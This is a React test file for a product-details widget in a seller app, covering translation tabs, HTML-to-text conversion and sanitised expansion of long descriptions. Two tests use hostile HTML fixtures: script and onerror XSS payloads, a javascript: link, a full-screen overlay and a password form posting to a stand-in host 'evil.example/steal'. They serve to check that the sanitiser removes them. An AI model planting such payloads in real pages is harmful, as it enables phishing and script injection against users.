import { fireEvent, render, screen, within } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { Product, Translations } from '@/features/product/domain/models/product';
import { setUrlLauncher } from '@/platform/url_launcher';
import { Language } from '@/shared/product_editor/language';
import { FakeUrlLauncher } from '@/test/platform/url_launcher_fake';
import { setUpTestApp, withTestServer } from '@/test/test_app';
import { appContentLanguage, htmlToReadableText, plainText, textsForLanguage } from './description_texts';
import { ProductDetailsTitleAndDescriptionWidget } from './product_details_title_and_description_widget';

withTestServer();

beforeEach(() => setUpTestApp({ token: 'seller', country_code: 'RU', language_code: 'ru' }));

const own = new Product({ id: 1, name: 'Плед шерстяной', details: '<p>Тёплый плед</p>' });
const english = [
  new Translations({ locale: 'en', key: 'name', value: 'Wool blanket' }),
  new Translations({ locale: 'en', key: 'description', value: '<p>A warm blanket</p>' }),
];

describe('which texts a language tab shows', () => {
  it.each<[string, string, Translations[], string, { name: string; description: string }]>([
    ['its translations', 'EN', english, 'ru', { name: 'Wool blanket', description: '<p>A warm blanket</p>' }],
    ['the product’s own texts when it has none', 'de', english, 'ru', { name: own.name!, description: own.details! }],
    [
      'the product’s own texts in the seller’s language',
      'en',
      english,
      'en',
      { name: own.name!, description: own.details! },
    ],
    [
      'the product’s own text for a blank translation',
      'en',
      [new Translations({ locale: 'en', key: 'name', value: '  ' })],
      'ru',
      { name: own.name!, description: own.details! },
    ],
  ])('%s', (_, code, translations, appLanguage, expected) => {
    expect(textsForLanguage(code, translations, own, appLanguage)).toEqual(expected);
  });

  it.each([
    ['US', 'en'],
    ['RU', 'ru'],
    ['ZR', 'cd'],
    ['BU', 'mm'],
    ['DD', 'de'],
    [undefined, ''],
  ])('the seller’s country %s stands for the content language "%s"', (country, code) => {
    expect(appContentLanguage(country)).toBe(code);
  });
});

describe('the readable text of a description', () => {
  it.each([
    [
      'two paragraphs run together with the ampersand decoded',
      plainText('<p>Чай &amp; кофе</p><p>Сахар</p>'),
      'Чай & кофеСахар',
    ],
    ['an encoded entity is decoded once, in order', '&amp;lt;b&amp;gt;', '<b>'],
    ['breaks, paragraphs and bullets become lines', 'a<br/>b</p><li>c</li><li>d</li>', 'a\nb\n\n• c\n• d'],
    ['long runs of blank lines shrink to one', 'a\n\n\n\n\nb&nbsp;c', 'a\n\nb c'],
  ])('%s', (_, input, expected) => {
    expect(htmlToReadableText(input)).toBe(expected);
  });
});

describe('the description block', () => {
  const languages = [new Language('ru', 'Русский'), new Language('en', 'English')];

  it('shows one tab per language and switches the texts with them', async () => {
    render(<ProductDetailsTitleAndDescriptionWidget translations={english} languages={languages} product={own} />);
    expect(screen.getByRole('tab', { name: 'Русский (ru)' })).toHaveAttribute('aria-selected', 'true');
    expect(screen.getByText('Плед шерстяной')).toBeInTheDocument();
    await userEvent.click(screen.getByRole('tab', { name: 'English (en)' }));
    expect(screen.getByText('Wool blanket')).toBeInTheDocument();
    expect(screen.getByText('A warm blanket')).toBeInTheDocument();
  });

  it('says there is no description, as a paragraph and without a link, when every text is empty', async () => {
    render(
      <ProductDetailsTitleAndDescriptionWidget
        translations={[]}
        languages={languages}
        product={new Product({ id: 2 })}
      />,
    );
    for (const tab of ['Русский (ru)', 'English (en)']) {
      await userEvent.click(screen.getByRole('tab', { name: tab }));
      expect(screen.getByTestId('description-text')).toHaveTextContent('Нет описания');
      expect(screen.getByText('Нет названия')).toBeInTheDocument();
    }
    await new Promise((r) => requestAnimationFrame(r));
    expect(screen.queryByRole('button', { name: 'Показать ещё' })).not.toBeInTheDocument();
  });

  it('opens a long description into its sanitised formatting and closes it again', async () => {
    const long = `<p><b>Состав</b>: ${'мягкая шерсть мериноса, '.repeat(30)}</p><img src=x onerror="alert(1)"><script>alert(2)</script>`;
    render(
      <ProductDetailsTitleAndDescriptionWidget
        translations={[]}
        languages={languages}
        product={new Product({ id: 3, name: 'Плед', details: long })}
      />,
    );
    const box = screen.getByTestId('description-text');
    expect(within(box).queryByText('Состав', { selector: 'b' })).not.toBeInTheDocument();
    await userEvent.click(await screen.findByRole('button', { name: 'Показать ещё' }));
    expect(within(box).getByText('Состав', { selector: 'b' })).toBeInTheDocument();
    expect(box.querySelector('script, [onerror]')).toBeNull();
    await userEvent.click(screen.getByRole('button', { name: 'Свернуть' }));
    expect(within(box).queryByText('Состав', { selector: 'b' })).not.toBeInTheDocument();
  });

  it('keeps no form, input, button, style or overlay of a hostile description, and opens its links outside the app', async () => {
    const launcher = new FakeUrlLauncher();
    setUrlLauncher(launcher);
    const hostile = `<p>${'Тёплый плед из шерсти мериноса. '.repeat(20)}</p>
      <div style="position:fixed;inset:0;z-index:99999" class="app-overlay">Акция!</div>
      <form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Войти</button></form>
      <a href="https://evil.example/" target="_top">Подробнее</a><a href="javascript:alert(1)">Скрипт</a>`;
    render(
      <ProductDetailsTitleAndDescriptionWidget
        translations={[]}
        languages={languages}
        product={new Product({ id: 4, name: 'Плед', details: hostile })}
      />,
    );
    await userEvent.click(await screen.findByRole('button', { name: 'Показать ещё' }));
    const box = screen.getByTestId('description-text');
    expect(box).toHaveTextContent('Акция!');
    expect(box.querySelector('form, input, button, [style], [class]:not(.pd-description__html), [action]')).toBeNull();
    const links = Array.from(box.querySelectorAll('a'));
    expect(links.every((a) => a.target === '_blank' && a.rel === 'noopener noreferrer')).toBe(true);
    for (const name of ['Подробнее', 'Скрипт']) expect(fireEvent.click(within(box).getByText(name))).toBe(false);
    expect(launcher.launched).toEqual(['https://evil.example/']);
    setUrlLauncher(new FakeUrlLauncher());
  });

  it('shows no link for a description that fits in three lines', async () => {
    render(<ProductDetailsTitleAndDescriptionWidget translations={[]} languages={languages} product={own} />);
    await new Promise((r) => requestAnimationFrame(r));
    expect(screen.queryByRole('button', { name: 'Показать ещё' })).not.toBeInTheDocument();
  });
});
